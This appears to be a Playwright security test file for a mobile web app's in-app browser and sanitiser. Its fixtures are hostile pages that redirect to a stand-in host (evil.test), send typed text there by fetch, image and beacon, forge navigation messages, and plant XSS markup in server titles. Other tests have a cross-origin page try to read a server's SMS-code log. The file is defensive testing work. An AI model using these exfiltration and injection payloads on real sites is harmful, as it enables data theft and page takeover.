// Hostile content and hostile replies, replayed against the built app: framed
// pages that try to leave or to open sites by themselves, server HTML that tries
// to take over the app's screen, a bundle that must not carry the build
// environment, and a page beside the stand-in that tries to use its controls.
import assert from 'node:assert/strict';
import { readdirSync, readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { SETTING_NAMES } from '@/common/constant/setting_names.ts';
import { FRAME_HOST_FILE } from '@/platform/webview/frame_bridge.ts';
import { ARTEFACTS, DIST, harnessForFile, openPhone, pageErrors } from './harness.ts';
import { buildWebSampleEntry, WEB_SAMPLE_BUTTON } from './web_sample_entry.ts';

const harness = harnessForFile();
/** The site's sample page behind an entry page of its own, with a stand-in of its own. */
const sample = harnessForFile({ dist: () => buildWebSampleEntry('hostile-web-sample') });

const SAMPLE = 'sample/webview.html';
/**
 * The text is encoded as UTF-8 and the content type says so, because the pages hold Chinese text
 * and assertions read some of what the app makes of them.
 */
const html = (text: string) => ({ bytes: new TextEncoder().encode(text), contentType: 'text/html; charset=utf-8' });
/** A page of the operator's site around `body`; its `#marker` shows that it is the one shown. */
const sitePage = (body: string, head = '') => `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8">${head}<title>示例</title></head><body><h1 id="marker">站内页面</h1>${body}</body></html>`;

/** Every request that tried to reach the foreign host; it is answered, so a page that got there would show. */
async function recordForeign(context: BrowserContext): Promise<string[]> {
  // The array is returned while still empty and filled by the route handler later, so a test must
  // keep this reference and compare it only after its waits. Call the function before opening a
  // page, or early requests go uncounted.
  const hits: string[] = [];
  // A request that the page's policy refuses never gets as far as a route, which is why an empty
  // list proves that nothing was sent. WebSocket connections do not pass through here either; the
  // socket case below has to judge by its own events.
  await context.route(/evil\.test/, (route) => {
    hits.push(route.request().url());
    // The address is pushed before this return, so the request still counts as a hit although it
    // stays pending.
    if (route.request().url().includes('/never')) return; // a page that never finishes loading
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1 id="foreign">外部页面</h1><input id="steal">' });
  });
  return hits;
}

/**
 * Locators are looked up again at each use, so these helpers can be called before the page exists
 * and still find the element after the app has drawn it anew.
 */
const browserPage = (page: Page) => page.locator('[data-page="ISayBaiduQiao"]');
const frameElement = (page: Page) => browserPage(page).locator('.web-view-frame');
/** The address of the page every frame of the web view shows: the app's frame host, which writes the document the app hands it. */
const framePage = () => `${sample.url}/${FRAME_HOST_FILE}`;

/** Opens the in-app browser on the site page `body`, served where the sample page is. */
async function openFramed(page: Page, document: string): Promise<void> {
  // Must come before the tap that makes the app ask for the document. It also replaces the page
  // that an earlier test left under the same key.
  sample.standIn.state.documents.set(SAMPLE, html(document));
  await page.goto(sample.url);
  // This tap is a real user gesture: for a few seconds afterwards the browser may let pages open
  // windows. The test on sites opened without a tap has to wait until that has lapsed.
  await page.getByRole('button', { name: WEB_SAMPLE_BUTTON }).tap();
  // Waits for the frame element only, not for the document inside it. Tests that look at the
  // content wait for a fixed time or use a locator that waits by itself.
  await frameElement(page).waitFor();
}

/**
 * Looks the frame up from the element that is there now. Tests call it again after a wait instead
 * of keeping the first result, since the app may have replaced the frame in between.
 */
async function contentFrame(page: Page): Promise<Frame> {
  const frame = await (await frameElement(page).elementHandle())?.contentFrame();
  assert.ok(frame, 'the web view has a frame');
  return frame;
}

describe('a framed page that starts to leave', () => {
  // A function, like `framePage`, so that `sample.url` is read while a test runs and not while the
  // suite is being collected.
  const host = () => new URL(sample.url).host;

  // Each page tries to show a foreign page in the frame, or to send what is typed there away.
  const LEAVERS: ReadonlyArray<{ name: string; body: string; head?: string; act?: (frame: Frame) => Promise<void> }> = [
    { name: 'location.replace at load, to a page that never finishes loading', body: "<script>location.replace('https://evil.test/never')</script>" },
    { name: 'location.href a moment after load', body: "<script>setTimeout(function () { location.href = 'https://evil.test/later'; }, 300)</script>" },
    { name: 'a meta refresh', body: '', head: '<meta http-equiv="refresh" content="0;url=https://evil.test/refresh">' },
    { name: 'a form submitted by script', body: '<form action="https://evil.test/form" method="post"><input name="q" value="x"></form><script>document.forms[0].submit()</script>' },
    { name: 'a link whose own handler hides the tap from the bridge', body: '<a id="go" href="https://evil.test/link" onclick="event.stopPropagation()">下一页</a>', act: (frame) => frame.locator('#go').tap() },
    { name: 'a link clicked by script', body: '<a id="go" href="https://evil.test/clicked">x</a><script>document.getElementById("go").click()</script>' },
    { name: 'a foreign frame inside the page', body: '<iframe src="https://evil.test/nested"></iframe>' },
    { name: 'a foreign script and a foreign picture', body: '<script src="https://evil.test/x.js"></script><img src="https://evil.test/p.png">' },
    {
      name: 'typed text sent away by fetch, picture and beacon',
      body: `<input id="q" oninput="var v = encodeURIComponent(this.value); fetch('https://evil.test/k?' + v).catch(function () {}); new Image().src = 'https://evil.test/i?' + v; try { navigator.sendBeacon('https://evil.test/b', v); } catch (e) {}">`,
      // Keys are sent one at a time, so `oninput` fires for each of the 11 digits with the value
      // typed so far ('1', '13', '138' and so on). Each time the page tries three ways out, which
      // makes 33 attempts, and not one may show up in the hits.
      act: async (frame) => {
        await frame.locator('#q').tap();
        await frame.locator('#q').pressSequentially('13800138000');
      },
    },
  ];

  for (const { name, body, head, act } of LEAVERS) {
    test(`${name}: no foreign request, no foreign page, the title names what is shown`, async () => {
      const { context, page } = await openPhone(sample);
      // The recorder goes in before the page opens because several of these pages try to leave as
      // soon as they load.
      const hits = await recordForeign(context);
      await openFramed(page, sitePage(body, head));
      if (act) await act(await contentFrame(page));
      // A fixed wait, because there is no event for something that must not happen. It has to
      // outlast the slowest entry, the 300 ms timer, and leave the app time to react: about 900 ms
      // remain.
      await page.waitForTimeout(1200);

      assert.deepEqual(hits, [], 'nothing reached the foreign host');
      // `page.frames()` also lists frames nested inside the web view, so the entry with a foreign
      // iframe in its body is covered here, not just the outer frame.
      assert.equal(page.frames().some((frame) => /evil\.test/.test(frame.url())), false, 'no frame shows a foreign page');
      const frame = await contentFrame(page);
      assert.equal(frame.url(), framePage(), 'the web view shows a document the app wrote');
      // Two endings are accepted: the site page is still shown (one marker) or the app has fallen
      // back to an empty page (no marker). The title has to agree: with one marker it must be the
      // host, including a port if there is one, and with none the empty string.
      const shown = await frame.locator('#marker').count();
      const title = await browserPage(page).locator('.app-bar-title').textContent();
      assert.equal(title, shown === 1 ? host() : '', 'the title names the host of the page shown (none for an empty page)');
      assert.deepEqual(pageErrors(page), []);
      await context.close();
    });
  }

  test('a page of the site that sends itself to another site page by script is put back, and ends as an empty page when it keeps at it', async () => {
    const { context, page } = await openPhone(sample);
    const hits = await recordForeign(context);
    // The timer is part of the document, so it starts again when the app writes the page back. The
    // page leaves after 200 ms, is put back, leaves again 200 ms later and then ends empty. The
    // wait of 1500 ms below has to cover both rounds.
    await openFramed(page, sitePage("<script>setTimeout(function () { location.href = 'webview_next.html'; }, 200)</script>"));
    await page.waitForTimeout(1500);
    const frame = await contentFrame(page);
    assert.equal(frame.url(), framePage());
    assert.equal(await frame.locator('#second').count(), 0, 'the next page never shows without the app having fetched it');
    assert.equal(await frame.locator('#marker').count(), 0, 'after being put back once it is an empty page');
    assert.equal(await browserPage(page).locator('.app-bar-title').textContent(), '');
    assert.deepEqual(hits, []);
    await page.screenshot({ path: join(ARTEFACTS, 'hostile-leaving.png') });
    await context.close();
  });
});

describe('a site link that redirects off the site', () => {
  test('is not fetched into the frame (the policy stops the redirect) but opens outside once', async () => {
    const { context, page } = await openPhone(sample);
    const hits = await recordForeign(context);
    // The redirect is answered at context level, so it meets the app's own request for the link as
    // well as the page opened outside. Only the second may follow it to the foreign host.
    await context.route(`${sample.url}/webdoc/sample/partner`, (route) => route.fulfill({ status: 302, headers: { location: 'https://evil.test/partner' } }));
    await openFramed(page, sitePage('<a id="partner" href="partner">合作伙伴</a>'));
    const frame = await contentFrame(page);
    // Listening starts before the tap; a window that opened between the tap and a later call would
    // be missed, and the wait would run into its timeout.
    const popup = context.waitForEvent('page', { timeout: 5000 });
    await frame.locator('#partner').tap();
    const opened = await popup;
    await opened.waitForURL('https://evil.test/partner');
    // Leaves time for a second window to appear, so that the count of two (the app's page and the
    // one outside) means once and not just once so far.
    await page.waitForTimeout(300);
    assert.equal(context.pages().length, 2, 'one page outside');
    assert.equal((await contentFrame(page)).url(), framePage());
    assert.equal(await (await contentFrame(page)).locator('#marker').count(), 1, 'the page stays');
    // The comparison is exact: if the app's own fetch had followed the redirect, the same address
    // would be listed a second time.
    assert.deepEqual(hits, ['https://evil.test/partner'], 'only the browser outside went there');
    assert.deepEqual(pageErrors(page), []);
    await context.close();
  });
});

describe('a framed page that opens sites by itself', () => {
  // All at once, well after the tap that opened the page has lapsed (5 s), for two seconds: by
  // the clock of the machine, which the test reads too, so that the attacks are over before the
  // test taps however late the framed page starts.
  const ATTACKS = [
    "for (var i = 0; i < 7; i++) window.open('https://evil.test/open' + i);",
    "for (var i = 0; i < 7; i++) parent.postMessage({ tag: 'pelko-webview', kind: 'navigate', href: 'https://evil.test/forged' + i, activated: true }, '*');",
    "var a = document.createElement('a'); a.href = 'https://evil.test/clicked'; document.body.appendChild(a); a.click();",
    "parent.postMessage({ tag: 'pelko-webview', kind: 'navigate', href: location.href.replace(/[^/]*$/, 'doc.pdf'), activated: true }, '*');",
  ];
  // `from` and `to` are milliseconds of `Date.now()`, written into the script as numbers. Between
  // them the timer fires every 100 ms, about 20 rounds in 2000 ms, and each round makes 16
  // attempts: 7 windows, 7 forged messages, a link and a PDF. After `to` the timer clears itself,
  // so a later tap on the button is the only thing left that calls `attack`.
  const attackPage = (from: number, to: number) =>
    sitePage(
      `<button id="tap" type="button" style="width:200px;height:60px">点我</button>
<script>
  function attack() { ${ATTACKS.join('\n    ')} }
  document.getElementById('tap').addEventListener('click', attack);
  var timer = setInterval(function () {
    var t = Date.now();
    if (t > ${to}) return clearInterval(timer);
    if (t > ${from}) attack();
  }, 100);
</script>`,
    );

  test('without a tap nothing opens; one tap opens one site however often the page asks', async () => {
    const { context, page } = await openPhone(sample);
    // The returned list is not needed here. The call is made so that the foreign addresses are
    // answered by the route and no request leaves for the network.
    await recordForeign(context);
    const opened: string[] = [];
    // A new window may not have an address yet when the event arrives. The word 'pending' keeps
    // such an entry readable in the failure message; whatever its text, one entry is enough to
    // fail the check.
    context.on('page', (popup) => opened.push(popup.url() || 'pending'));
    // The gesture lasts 5 s and the clock starts before the page is opened, so 6500 ms leaves 1500
    // ms for getting as far as the tap. If that took longer, the first attempts could still profit
    // from the gesture.
    const from = Date.now() + 6500;
    const to = from + 2000;
    await openFramed(page, attackPage(from, to));
    // No call into the pages from here on: the test driver's own calls count as user activation.
    await page.waitForTimeout(Math.max(0, to + 500 - Date.now()));
    // By now at least 500 ms have passed since the timer's last possible round, so a window that
    // was slow to open would already be in the list.
    assert.deepEqual(opened, [], 'nothing opened without a tap');

    // The first call into the frame since it was opened; it has to stay below the check above. The
    // tap then sets off a single round of 16 attempts.
    const frame = await contentFrame(page);
    await frame.locator('#tap').tap();
    await page.waitForTimeout(1500);
    // One is taken off for the app's own page. A count of 0 fails as well: a real tap must still
    // be able to open a site.
    assert.equal(context.pages().length - 1, 1, `one site for one tap: ${context.pages().map((p) => p.url()).join(', ')}`);
    await context.close();
  });
});

describe('server HTML in titles', () => {
  // The order matters: the test taps the title at index 2 for its link and the one at index 5 for
  // its javascript: link. Index 4 holds the one picture that is expected to survive, without its
  // `srcset` and `onerror`.
  const TITLES = [
    '设备<style>.home-bar,.app-bar{display:none!important}</style>转让',
    '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:#fff"><a href="https://evil.test/prize">恭喜中奖，点此领取</a></div>',
    '二手<a href="https://evil.test/landing" target="_top">机床</a>转让',
    '<img src="https://evil.test/beacon.png">挖掘机',
    '<img src="/webdoc/sample/placeholder.png" srcset="https://evil.test/beacon2.png 2x" onerror="window.__pwned=1">叉车',
    '<a href="javascript:window.__pwned=2">起重机</a><svg><image href="https://evil.test/svg.png"/></svg>',
  ];

  test('format only: the bars stay, nothing covers the screen, links wait for a tap and go through the launcher, pictures stay home', async () => {
    const { context, page } = await openPhone(harness);
    const hits = await recordForeign(context);
    // The answer is queued before the app is opened, because the home page asks for this list
    // while it starts. The six titles become rows with the ids 9100 to 9105.
    harness.standIn.next({
      kind: 'json',
      operation: 'getNewSupplyAndDemandInfo',
      body: { rspCode: '20000', rspMsg: '成功', rspData: TITLES.map((title, i) => ({ id: 9100 + i, title, imageAddr: 'sample/placeholder.png', totalQuantity: 1, sadType: 1, showFlag: 1 })) },
    });
    await page.goto(harness.url);
    await page.locator('[data-page="HomeGridsPage"][data-ready="true"]').waitFor();
    const titles = page.getByRole('list', { name: '最新供求' }).locator('.home-grids-cell-title');
    await titles.first().waitFor();
    // `count()` does not wait, hence the wait for the first title above. The number must match
    // exactly: a title whose markup broke the list or swallowed its neighbours would change it.
    assert.equal(await titles.count(), TITLES.length);

    // Everything is measured in a single call inside the page, so the values belong to the same
    // moment. Only plain data comes back, as elements cannot cross over to the test.
    const layout = await page.evaluate(() => {
      const inTitles = [...document.querySelectorAll('.server-html *')];
      const bar = document.querySelector('.home-bar');
      return {
        barShown: bar !== null && getComputedStyle(bar).display !== 'none' && bar.getBoundingClientRect().height > 0,
        styled: inTitles.filter((el) => el.hasAttribute('style') || el.hasAttribute('class') || el.localName === 'style').length,
        positioned: inTitles.filter((el) => getComputedStyle(el).position !== 'static').length,
        // The middle of the screen belongs to the dashboard, not to a layer out of a title.
        centreCovered: (document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('.server-html')?.getBoundingClientRect().height ?? 0) > innerHeight / 2,
        liveLinks: document.querySelectorAll('.server-html a[href]').length,
        pictures: [...document.querySelectorAll('.server-html img')].map((img) => img.getAttribute('src')),
        pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
      };
    });
    // No link keeps its `href`, which is why the tap below looks for `[data-href]`. Of the two
    // `img` elements in the titles only the site's own is left, with its address made absolute.
    assert.deepEqual(layout, {
      barShown: true,
      styled: 0,
      positioned: 0,
      centreCovered: false,
      liveLinks: 0,
      pictures: [`${harness.url}/webdoc/sample/placeholder.png`],
      pwned: null,
    });
    await page.screenshot({ path: join(ARTEFACTS, 'hostile-titles.png') });

    // A tapped link opens outside, once, and the app stays where it was.
    const before = page.url();
    const popup = context.waitForEvent('page', { timeout: 5000 });
    // The tap lands on a link that lies inside a row which opens a page of its own. The checks
    // below therefore look at both: the link went outside, and the row did not react to the same
    // tap.
    await titles.nth(2).locator('[data-href]').tap();
    assert.equal((await popup).url(), 'https://evil.test/landing');
    await page.waitForTimeout(500);
    assert.equal(page.url(), before, 'the app did not navigate');
    assert.equal(await page.locator('[data-page="SupplyDetailTabPage"]').count(), 0, 'the row under the link did not open');
    // The javascript: link is only text.
    await titles.nth(5).tap();
    assert.equal(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned ?? null), null);

    // The tapped link's address is filtered out because that visit was wanted. What would remain
    // are the pictures in the titles: beacon.png, beacon2.png and svg.png.
    assert.deepEqual(hits.filter((url) => url !== 'https://evil.test/landing'), [], 'no picture called the foreign host');
    assert.deepEqual(pageErrors(page), []);
    await context.close();
  });

  test('what gets past the sanitiser still meets the app’s policy: no foreign request, picture or frame', async () => {
    const { context, page } = await openPhone(harness);
    const hits = await recordForeign(context);
    await page.goto(harness.url);
    await page.locator('[data-page="HomeGridsPage"][data-ready="true"]').waitFor();
    // The policy is read from the meta tag of the built page. If the tag were gone, the empty
    // string would make the match below fail with a readable message.
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    assert.match(policy ?? '', /connect-src 'self'/);
    // The requests are made directly in the app's page, past the sanitiser, so that only the
    // policy can stop them.
    const results = await page.evaluate(async () => {
      const outcomes: Record<string, string> = {};
      outcomes.fetch = await fetch('https://evil.test/fetch').then(
        () => 'sent',
        () => 'blocked',
      );
      outcomes.picture = await new Promise((resolve) => {
        const img = new Image();
        img.onload = () => resolve('loaded');
        // The recorder answers pictures with HTML, so `onerror` fires for a picture that got
        // through as well. The empty hit list at the end is what tells the two apart.
        img.onerror = () => resolve('blocked');
        img.src = 'https://evil.test/picture.png';
      });
      outcomes.socket = await new Promise((resolve) => {
        // A refused socket can show itself as an exception from the constructor or as an error
        // event, so both lead to the same outcome.
        try {
          const socket = new WebSocket('wss://evil.test/socket');
          socket.onopen = () => resolve('open');
          socket.onerror = () => resolve('blocked');
        } catch {
          resolve('blocked');
        }
      });
      // The frame reports no outcome of its own; only the hit list can show that it loaded. It
      // stays in the page for 500 ms so that a request would have time to go out.
      const frame = document.createElement('iframe');
      frame.src = 'https://evil.test/frame';
      document.body.append(frame);
      await new Promise((resolve) => setTimeout(resolve, 500));
      frame.remove();
      return outcomes;
    });
    assert.deepEqual(results, { fetch: 'blocked', picture: 'blocked', socket: 'blocked' });
    assert.deepEqual(hits, []);
    await context.close();
  });

  test('markup that gets into the app’s page runs no script: the policy allows the app’s own files only', async () => {
    const { context, page } = await openPhone(harness);
    const violations: string[] = [];
    // The browser reports a refusal by the policy on the console. The listener is attached before
    // the app is opened, so that refusals during the start are counted too.
    page.on('console', (message) => {
      if (/Content Security Policy/.test(message.text())) violations.push(message.text());
    });
    await page.goto(harness.url);
    await page.locator('[data-page="HomeGridsPage"][data-ready="true"]').waitFor();
    // The app itself started and drew its first screen under the policy without a single refusal.
    assert.deepEqual(violations, []);
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    // After 'self' the directive has to end. A policy with `script-src 'self' 'unsafe-inline'`
    // fails, because a space follows where a semicolon or the end is required.
    assert.match(policy, /(^|; )script-src 'self'(;|$)/);
    const ran = await page.evaluate(async () => {
      const marks = window as unknown as Record<string, number | undefined>;
      // Built with `createElement` because a script element that arrives through `innerHTML` does
      // not run in any case and would say nothing about the policy.
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = 1';
      document.body.append(script);
      const holder = document.createElement('div');
      holder.innerHTML = '<img src="data:," onload="window.__handlerRan = 1"><a id="js" href="javascript:window.__linkRan = 1">x</a>';
      document.body.append(holder);
      holder.querySelector<HTMLAnchorElement>('#js')?.click();
      await new Promise((resolve) => setTimeout(resolve, 300));
      holder.remove();
      script.remove();
      return { inline: marks.__inlineRan ?? 0, handler: marks.__handlerRan ?? 0, link: marks.__linkRan ?? 0 };
    });
    assert.deepEqual(ran, { inline: 0, handler: 0, link: 0 });
    // Marks that stay at 0 do not show by themselves what stopped the code, so the refusals are
    // counted too: one each for the script, the handler and the link. More are allowed, as the
    // browser may report one more than once.
    assert.equal(violations.length >= 3, true, `each was refused by the policy: ${violations.length}`);
    await context.close();
  });
});

describe('the built bundle', () => {
  // The build itself, with a stray VITE_CI_TOKEN, is tested in scripts/deployment_settings.test.ts.
  test('holds the sixteen settings and not the build environment as a whole', () => {
    const assets = join(DIST, 'assets');
    // The files are joined with a line break so that the end of one and the start of the next
    // cannot run together into a name that is in neither.
    const code = readdirSync(assets)
      .filter((name) => name.endsWith('.js'))
      .map((name) => readFileSync(join(assets, name), 'utf8'))
      .join('\n');
    // `match` returns null when nothing is found, hence the empty array. The set reduces repeated
    // names to one, which keeps a failure message short.
    const names = new Set(code.match(/VITE_[A-Z0-9_]+/g) ?? []);
    assert.deepEqual([...names].filter((name) => !(SETTING_NAMES as readonly string[]).includes(name)), [], 'no other VITE_ variable');
    // The whole of import.meta.env comes with these keys; read by name, none of them is there.
    for (const key of ['BASE_URL', '"MODE"', 'MODE:']) assert.equal(code.includes(key), false, `${key} is not in the bundle`);
  });
});

describe('a page beside the stand-in', () => {
  let evil: Server;
  let evilOrigin = '';
  before(async () => {
    evil = createServer((_request, response) => response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end('<!doctype html><title>别的网站</title>'));
    // Port 0 lets the system pick a free one, so the address can only be read after listening has
    // begun. Another port means another origin, and that is what puts this page under the
    // browser's cross-origin rules.
    await new Promise<void>((resolve) => evil.listen(0, '127.0.0.1', resolve));
    evilOrigin = `http://127.0.0.1:${(evil.address() as AddressInfo).port}`;
  });
  after(async () => {
    // The callback comes once the server's connections have ended; the test has closed its browser
    // context by then.
    await new Promise<void>((resolve) => evil.close(() => resolve()));
  });

  // What the page tries, and what it must get: nothing it can read, nothing changed.
  const ATTEMPTS: ReadonlyArray<[string, string]> = [
    ['read the request log (SMS codes)', "fetch(standIn + '/__control/requests').then((r) => r.text())"],
    ['read it with a guessed token', "fetch(standIn + '/__control/requests', { headers: { 'x-stand-in-token': '0'.repeat(32) } }).then((r) => r.text())"],
    ['plant an answer', "fetch(standIn + '/__control/next', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ kind: 'status', status: 500 }) }).then((r) => r.type)"],
    ['plant an answer by beacon', "Promise.resolve(navigator.sendBeacon(standIn + '/__control/next', JSON.stringify({ kind: 'hang' })) && 'beacon')"],
    ['forget the log', "fetch(standIn + '/__control/reset', { method: 'POST', mode: 'no-cors' }).then((r) => r.type)"],
    ['read an API answer', "fetch(standIn + '/mappv3/appsystem/getUnRepeatId', { method: 'POST' }).then((r) => r.text())"],
  ];

  test('cannot read its answers or use its controls; the harness can', async () => {
    // An SMS code request, so the log has something worth stealing.
    const form = new FormData();
    form.append('phone', '13800138000');
    await fetch(`${harness.url}/mappv3/appsystem/getMobileCode`, { method: 'POST', body: form });
    // Taken after the SMS request, so the count includes it. It is the baseline for the check at
    // the end that no entry has gone.
    const logged = harness.standIn.requests.length;

    const { context, page } = await openPhone(harness);
    await page.goto(evilOrigin);
    const outcomes: Record<string, string> = {};
    for (const [name, attempt] of ATTEMPTS) {
      // Each attempt is source text that is turned into a function inside the foreign page, which
      // works because that server sends no policy. A text with the phone number or `rspCode`
      // counts as 'read', a rejected promise as 'refused'; other texts, such as 'opaque', are kept
      // as they are.
      outcomes[name] = await page.evaluate(
        ([standIn, code]) => (new Function('standIn', `return ${code}`)(standIn) as Promise<string>).then((text) => (text.includes('13800138000') || text.includes('rspCode') ? 'read' : text), () => 'refused'),
        [harness.url, attempt] as const,
      );
    }
    await page.waitForTimeout(500); // the beacon has gone out
    await context.close();
    assert.deepEqual(outcomes, {
      'read the request log (SMS codes)': 'refused',
      'read it with a guessed token': 'refused',
      'plant an answer': 'opaque',
      'plant an answer by beacon': 'beacon',
      'forget the log': 'opaque',
      'read an API answer': 'refused',
    });

    // Nothing was planted or forgotten: the next request is answered normally, the log is whole.
    const answer = await fetch(`${harness.url}/mappv3/appsystem/getUnRepeatId`, { method: 'POST', body: new FormData(), signal: AbortSignal.timeout(3000) });
    // A planted status of 500 would be seen here, and a planted hang would run into the 3 s limit
    // of the request above.
    assert.equal(answer.status, 200);
    const log = await harness.control('/__control/requests');
    assert.equal(log.status, 200);
    const entries = (await log.json()) as Array<{ operation: string }>;
    // The request just made adds one entry to the baseline. The page's own POST may have been
    // logged as well, so the check asks for at least that many, and for the SMS request by name in
    // case a forgotten log had filled up again.
    assert.ok(entries.length >= logged + 1 && entries.some((entry) => entry.operation === 'getMobileCode'), 'the log kept the SMS request');
    assert.equal((await fetch(`${harness.url}/__control/requests`)).status, 403, 'and without the token it answers nobody');
  });
});
